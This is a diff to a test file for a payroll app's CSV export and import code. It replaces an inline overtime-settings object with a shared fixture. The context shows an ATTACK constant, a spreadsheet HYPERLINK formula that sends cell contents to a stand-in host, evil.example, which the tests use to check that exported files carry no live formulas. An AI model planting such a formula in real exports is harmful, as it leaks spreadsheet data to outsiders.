@@ -3,7 +3,8 @@ import { buildEmployeesCSV, buildEmployeesExportCSV, importEmployeesCSV } from "
 import { buildMonthTemplateCSV, importMonthCSV } from "../payroll/monthvars.logic";
 import { buildAuditCSV } from "./audit.logic";
 import { csvCellText, csvLiteral, formulaSafe, readCsvFile, writeCsv } from "./csv.logic";
-import type { Employee, OtSettings } from "./types";
+import { OT_26 } from "./test-fixtures";
+import type { Employee } from "./types";
 
 const ATTACK = '=HYPERLINK("http://evil.example/?d="&C2,"Open")';
 // The same without double quotes, for round trips through the importers' quote rule.
@@ -119,7 +120,7 @@ describe("the program's files carry no live formula", () => {
   });
 
   it("the month template: code and name protected, numbers unchanged, the import finds the employee", () => {
-    const ot: OtSettings = { stdDays: 26, hrsDay: 8, day: 1.5, night: 1.75, rest: 2, holiday: 2.5 };
+    const ot = OT_26;
     const rows = {
       E1: {
         daysWorked: 20,
